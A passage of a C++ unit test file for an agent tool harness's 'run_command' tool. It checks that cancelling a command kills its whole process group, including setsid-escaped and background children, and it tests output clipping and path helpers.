      EXPECT_TRUE(proc::childenv::IsCredential(v)) << prefix << " " << v;
    }
  }
  EXPECT_GT(keys, 0u);
}

TEST_F(ToolsTest, RunCommandCancelEndsTheWholeGroup) {
  auto [ctx, cancel] = WithCancel(Context::Background());
  std::jthread stopper([&] {
    std::this_thread::sleep_for(std::chrono::milliseconds(200));
    cancel();
  });
  const std::string marker = dir_.sub("child-ran");
  auto r = Call("run_command", "{\"command\":\"(sleep 2; touch " + marker + ") & sleep 30\"}", ctx);
  ASSERT_FALSE(r);
  // The turn was stopped, not timed out: the message says who stopped it.
  EXPECT_EQ(r.error().Message().rfind("the person stopped the command after ", 0), 0u) << r.error().Message();
  std::this_thread::sleep_for(std::chrono::milliseconds(2500));
  EXPECT_FALSE(base::Exists(marker)) << "a child of the command outlived the cancel";
}

// A command that leaves a process of its own session behind, still holding
// the output, cannot hold the turn past its stop: the group is ended and
// what that process would still write is not waited for.
TEST_F(ToolsTest, RunCommandCancelDoesNotWaitForAnEscapedHolderOfTheOutput) {
  const std::string pid_file = dir_.sub("escaped.pid");
  auto [ctx, cancel] = WithCancel(Context::Background());
  // The stop comes once the process that leaves the group is under way
  // ("started" is written before it).
  std::jthread stopper([&] {
    (void)testutil::Eventually([&] { return base::ReadFile(pid_file).value_or("").ends_with("\n"); });
    cancel();
  });
  const auto began = std::chrono::steady_clock::now();
  auto r = Call("run_command",
                "{\"command\":\"echo started; setsid sh -c 'echo $$ > " + pid_file + "; exec sleep 20' & sleep 30\"}", ctx);
  const auto took = std::chrono::steady_clock::now() - began;
  if (auto pid = base::ReadFile(pid_file)) ::kill(std::stoi(*pid), SIGKILL);
  ASSERT_FALSE(r);
  EXPECT_EQ(r.error().Message().rfind("the person stopped the command after ", 0), 0u) << r.error().Message();
  EXPECT_NE(r.error().Message().find("started"), std::string::npos) << r.error().Message();
  EXPECT_LT(took, std::chrono::seconds(10)) << "the call waited for the process that left the group";
}

// A command that puts a process in the background and ends leaves
// nothing running behind the answer: the background process goes with
// the shell. It holds the write end of a FIFO, so its end is seen as the
// hang-up of the reading end.
TEST_F(ToolsTest, RunCommandEndsWhatItLeftInTheBackground) {
  const std::string fifo = dir_.sub("held");
  ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
  const int rd = ::open(fifo.c_str(), O_RDONLY | O_NONBLOCK | O_CLOEXEC);
  ASSERT_GE(rd, 0);
  // The shell opens the FIFO before the background process starts, so the
  // process inherits it whenever it is scheduled, and closes its own copy.
  const std::string cmd = "exec 3>" + fifo + "; sleep 30 </dev/null >/dev/null 2>&1 & exec 3>&-; echo started";
  EXPECT_EQ(Ok("run_command", base::Marshal(base::Json{{"command", cmd}})), "started\n");
  pollfd p{rd, POLLIN, 0};
  const int ready = ::poll(&p, 1, 10000);
  EXPECT_EQ(ready, 1) << "the background process still holds the FIFO after the command ended";
  EXPECT_NE(p.revents & POLLHUP, 0);
  ::close(rd);
}

TEST(Helpers, ClipBytesAndShowPath) {
  EXPECT_EQ(ClipBytes("abc", 3), "abc");
  EXPECT_EQ(ClipBytes("ab\ncd\nef", 6), "ab\ncd\n\u2026 output truncated at 6 bytes (3 more)\n");
  EXPECT_EQ(ClipBytes("abcdef", 3), "abc\n\u2026 output truncated at 3 bytes (3 more)\n");
  // A cut never splits a character.
  EXPECT_EQ(ClipBytes("a\u00e9\u00e9", 2), "a\n\u2026 output truncated at 2 bytes (4 more)\n");
  EXPECT_EQ(ShowPath("  "), ".");
  EXPECT_EQ(ShowPath(" ./ "), "./");
  EXPECT_EQ(ShowPath(" a "), "a");
  EXPECT_TRUE(GlobMatches("*.go", "a/b/c.go"));
  EXPECT_FALSE(GlobMatches("src/*.ts", "src/x/y.ts"));
}

}  // namespace
}  // namespace qvl::tools
